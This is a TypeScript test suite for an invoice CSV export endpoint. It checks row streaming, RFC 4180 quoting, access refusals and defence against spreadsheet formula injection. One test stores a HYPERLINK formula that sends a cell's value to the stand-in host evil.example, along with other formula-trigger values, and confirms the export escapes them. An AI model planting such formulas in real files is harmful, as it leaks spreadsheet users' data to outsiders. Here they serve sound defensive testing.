import assert from 'node:assert/strict';
import { before, it } from 'node:test';
import { parse } from 'csv-parse/sync';
import type { RequestOf } from '@tarnwick/contract/api';
import { INVOICE_CSV_COLUMNS } from '@tarnwick/contract/collections';
import { EXPORT_CHUNK_ROWS } from '../src/routes/collections.js';
import { FILTER_ROW_LIMIT } from '../src/routes/invoices.js';
import { describeService, type TestAccount, type TestService } from './helpers.js';
import { addInstallment, addInvoice } from './invoice-fixtures.js';
import { download } from './download.js';
import { rebuildDaySums } from '../src/store/day-sums-check.js';
import { writeAllListItems } from '../src/store/list-items.js';

/**
 * The names are joined without quoting, which matches the file only while no column name holds a
 * comma, a quote or a line break.
 */
const HEADER = `${INVOICE_CSV_COLUMNS.join(',')}\r\n`;

/** The export's form: the members of the filter's, in the same order. */
const exportForm = (companyId: string, from: string, to: string, party = ''): [Extract<keyof RequestOf<'export_invoices_csv'>, string>, string][] => [
  ['company_id', companyId],
  ['party_name', party],
  ['payment_type', ''],
  ['from_date', from],
  ['to_date', to],
];

/** Writes `count` plain invoices of a company straight into the table, `perDay` to a day from `firstDay` on. */
async function bulkInvoices(svc: TestService, account: TestAccount, count: number, firstDay: string, perDay: number): Promise<void> {
  const stamp = new Date().toISOString();
  const rows = Array.from({ length: count }, (_, i) => {
    const date = new Date(`${firstDay}T00:00:00Z`);
    date.setUTCDate(date.getUTCDate() + Math.floor(i / perDay));
    const day = date.toISOString().slice(0, 10);
    return {
      company_id: account.id,
      to_company_name: `Party ${i % 7}`,
      person_name: 'P',
      mobile: '9000000000',
      email: '',
      address: '',
      city: '',
      gst_no: '07AAACA1234A1Z5',
      invoice_amount: 100 + i,
      received_amount: 0,
      invoice_date: day,
      expected_pay_rec_date: null,
      payment_terms: '30',
      payment_type: '2' as const,
      products: '',
      attachment_file: '',
      gen_by: account.id,
      assign_to: account.id,
      monitor_by: account.id,
      created_date: day,
      created_at: stamp,
      updated_at: stamp,
    };
  });
  for (let i = 0; i < rows.length; i += 500)
    await svc.db
      .insertInto('invoices')
      .values(rows.slice(i, i + 500))
      .execute();
  // Written around the service's writes: its sums per day are counted afresh and its list items written.
  await rebuildDaySums(svc.db);
  await writeAllListItems(svc.db);
}

describeService('invoice CSV export', (svc) => {
  let big: TestAccount;
  let small: TestAccount;
  let operator: TestAccount;
  let quoted: string;
  let plain: string;

  before(async () => {
    big = await svc.registerCompany();
    small = await svc.registerCompany({ company_name: 'Small, "Quoted" Co' });
    operator = await svc.addOperator();
    // More than the filter answers and more than a chunk, many on one day, so chunks split ties.
    await bulkInvoices(svc, big, FILTER_ROW_LIMIT + 345, '2025-01-01', 1100);
    await bulkInvoices(svc, big, 5, '2024-12-30', 5);
    quoted = await addInvoice(svc, small, {
      to_company_name: 'Shah, Sons & "Co"',
      person_name: 'Ünal Çelik',
      products: 'MS sheets 2 mm\r\nTeak planks, 120 cft',
      address: '4 Mill Lane\nNear ₹ Bank',
      invoice_amount: '123456',
      invoice_date: '2025-02-10',
      expected_pay_rec_date: '',
      payment_terms: '45',
      payment_type: '2',
      contacts: JSON.stringify([
        { mname: 'Asha', mno: '9811111111' },
        { mname: 'Vik, Jr.', mno: '9822222222' },
      ]),
    });
    // A form turns a lone line feed into CRLF: the lone one is written into the row itself.
    await svc.db.updateTable('invoices').set({ address: '4 Mill Lane\nNear ₹ Bank' }).where('id', '=', Number(quoted)).execute();
    plain = await addInvoice(svc, small, { invoice_amount: '5000', invoice_date: '2025-02-11', expected_pay_rec_date: '2025-03-13' });
    await addInstallment(svc, small, plain, '1250');
  });

  it('streams every matching row, past the filter’s cap and across chunks, in the filter’s order, each once', async () => {
    const file = await download(svc, 'export_invoices_csv', exportForm(String(big.id), '2025-01-01', '2025-12-31'), big.token);
    assert.equal(file.http, 200);
    assert.equal(file.headers['content-type'], 'text/csv; charset=utf-8');
    assert.equal(file.headers['content-disposition'], 'attachment; filename="invoices-2025-01-01-2025-12-31.csv"');
    const records: string[][] = parse(file.text, { bom: true });
    assert.deepEqual(records[0], [...INVOICE_CSV_COLUMNS]);
    const ids = records.slice(1).map((r) => Number(r[0]));
    const expected = await svc.db
      .selectFrom('invoices')
      .select('id')
      .where('company_id', '=', big.id)
      .where('invoice_date', '>=', '2025-01-01')
      .orderBy('invoice_date', 'desc')
      .orderBy('id', 'desc')
      .execute();
    assert.ok(expected.length > FILTER_ROW_LIMIT && expected.length > 2 * EXPORT_CHUNK_ROWS);
    assert.deepEqual(
      ids,
      expected.map((r) => r.id),
    );
    const filter = await svc.callMultipart('filter_invoice', exportForm(String(big.id), '2025-01-01', '2025-12-31'), big.token);
    assert.equal(filter.reply.total_invoice, ids.length, 'as many rows as the filter counts');
    assert.equal((filter.reply.data as unknown[]).length, FILTER_ROW_LIMIT);

    const party = await download(svc, 'export_invoices_csv', exportForm(String(big.id), '2025-01-01', '2025-01-01', 'Party 3'), big.token);
    const partyRows: string[][] = parse(party.text, { bom: true, from_line: 2 });
    assert.ok(partyRows.length > 0 && partyRows.every((r) => r[3] === 'Party 3' && r[1] === '2025-01-01'));
  });

  it('writes UTF-8 with a byte-order mark, the header row, CRLF lines and RFC 4180 quoting; plain amounts, dates as YYYY-MM-DD', async () => {
    const file = await download(svc, 'export_invoices_csv', exportForm('', '', ''), small.token);
    assert.equal(file.headers['content-disposition'], 'attachment; filename="invoices-all-all.csv"');
    assert.deepEqual([...file.bytes.subarray(0, 3)], [0xef, 0xbb, 0xbf]);
    assert.ok(file.text.startsWith(`\uFEFF${HEADER}`));
    assert.ok(file.text.includes(',"Small, ""Quoted"" Co","Shah, Sons & ""Co""",Ünal Çelik,'), file.text);
    assert.ok(file.text.includes(',"4 Mill Lane\nNear ₹ Bank",'));
    assert.ok(file.text.includes(',"MS sheets 2 mm\r\nTeak planks, 120 cft",'));
    const records: Record<string, string>[] = parse(file.text, { bom: true, columns: true });
    assert.deepEqual(records, [
      {
        'Invoice No': plain,
        'Invoice Date': '2025-02-11',
        Company: 'Small, "Quoted" Co',
        Party: 'Acme Traders',
        'Contact Person': 'Ravi Kumar',
        Mobile: '9876543210',
        Email: 'ravi@acme.example',
        Address: '4 Mill Lane',
        City: 'Delhi',
        'GST No': '07AAACA1234A1Z5',
        'Invoice Amount': '5000',
        'Received Amount': '1250',
        'Pending Amount': '3750',
        'Expected Payment Date': '2025-03-13',
        'Payment Terms': '30',
        'Payment Type': 'Cash',
        Products: 'Steel rods',
        Contacts: '',
        'Recorded On': records[0]['Recorded On'],
      },
      {
        'Invoice No': quoted,
        'Invoice Date': '2025-02-10',
        Company: 'Small, "Quoted" Co',
        Party: 'Shah, Sons & "Co"',
        'Contact Person': 'Ünal Çelik',
        Mobile: '9876543210',
        Email: 'ravi@acme.example',
        Address: '4 Mill Lane\nNear ₹ Bank',
        City: 'Delhi',
        'GST No': '07AAACA1234A1Z5',
        'Invoice Amount': '123456',
        'Received Amount': '0',
        'Pending Amount': '123456',
        'Expected Payment Date': '',
        'Payment Terms': '45',
        'Payment Type': 'Cash',
        Products: 'MS sheets 2 mm\r\nTeak planks, 120 cft',
        Contacts: 'Asha (9811111111); Vik, Jr. (9822222222)',
        'Recorded On': records[1]['Recorded On'],
      },
    ]);
    for (const r of records) assert.match(r['Recorded On'], /^\d{4}-\d{2}-\d{2}$/);
  });

  it('writes text a spreadsheet would run as a formula as text, keeps the figures numbers and the stored data as typed', async () => {
    const account = await svc.registerCompany({ company_name: 'Formula Works' });
    const hyperlink = '=HYPERLINK("http://evil.example/?d="&A1,"Click for details")';
    const id = await addInvoice(svc, account, { to_company_name: hyperlink, invoice_amount: '1000', invoice_date: '2025-04-01' });
    // Typed into other text fields (a tab and a carriage return written into the row itself, as a
    // form would not carry them first).
    const typed = {
      person_name: '+91 98111 11111',
      mobile: '-1+1',
      city: '@SUM(A1:A9)',
      products: '\t=1+1',
      address: '\r=2+2',
      email: 'a=b@example.com',
    };
    await svc.db.updateTable('invoices').set(typed).where('id', '=', Number(id)).execute();

    const file = await download(svc, 'export_invoices_csv', exportForm('', '', ''), account.token);
    assert.equal(file.http, 200);
    assert.ok(file.text.includes(`,"'=HYPERLINK(""http://evil.example/?d=""&A1,""Click for details"")",`), file.text);
    const [row]: Record<string, string>[] = parse(file.text, { bom: true, columns: true });
    assert.deepEqual(
      {
        Party: row.Party,
        'Contact Person': row['Contact Person'],
        Mobile: row.Mobile,
        City: row.City,
        Products: row.Products,
        Address: row.Address,
        Email: row.Email,
      },
      {
        Party: `'${hyperlink}`,
        'Contact Person': `'${typed.person_name}`,
        Mobile: `'${typed.mobile}`,
        City: `'${typed.city}`,
        Products: `'${typed.products}`,
        Address: `'${typed.address}`,
        Email: typed.email,
      },
    );
    assert.deepEqual([row['Invoice No'], row['Invoice Amount'], row['Received Amount'], row['Pending Amount']], [id, '1000', '0', '1000']);
    assert.ok(file.text.includes(`${id},2025-04-01,`) && file.text.includes(',1000,0,1000,'), 'the figures go out as bare numbers');

    const stored = await svc.call('get_invoice_basic_detail', { invoice_id: id }, account.token);
    assert.equal((stored.reply.data as { to_company_name: string }).to_company_name, hyperlink, 'stored as typed');
  });

  it('answers a file of the header alone when nothing matches, and every company’s rows to the operator', async () => {
    const none = await download(svc, 'export_invoices_csv', exportForm(String(small.id), '2030-01-01', '2030-12-31'), small.token);
    assert.equal(none.text, `\uFEFF${HEADER}`);
    const all = await download(svc, 'export_invoices_csv', exportForm('', '2025-02-01', '2025-02-28'), operator.token);
    const rows: string[][] = parse(all.text, { bom: true, from_line: 2 });
    assert.deepEqual(rows.map((r) => r[0]).sort(), [quoted, plain].sort());
  });

  it('refuses with the failure envelope, before any file: a foreign company, a day that does not exist, no session', async () => {
    const cases: [string, [string, string][], string | undefined, number][] = [
      ['foreign company', exportForm(String(big.id), '', ''), small.token, 200],
      ['operator id as a company', exportForm(String(operator.id), '', ''), small.token, 200],
      ['no such day', exportForm('', '2025-02-30', ''), small.token, 200],
      ['not a date', exportForm('', '10/02/2025', ''), small.token, 200],
      ['no session', exportForm('', '', ''), undefined, 401],
    ];
    for (const [label, form, token, http] of cases) {
      const result = await download(svc, 'export_invoices_csv', form, token);
      assert.equal(result.http, http, label);
      assert.match(String(result.headers['content-type']), /^application\/json/, label);
      assert.equal(result.headers['content-disposition'], undefined, label);
      const reply = JSON.parse(result.text).response[0];
      assert.equal(reply.status, 0, label);
      assert.equal(typeof reply.message, 'string', label);
    }
  });
});
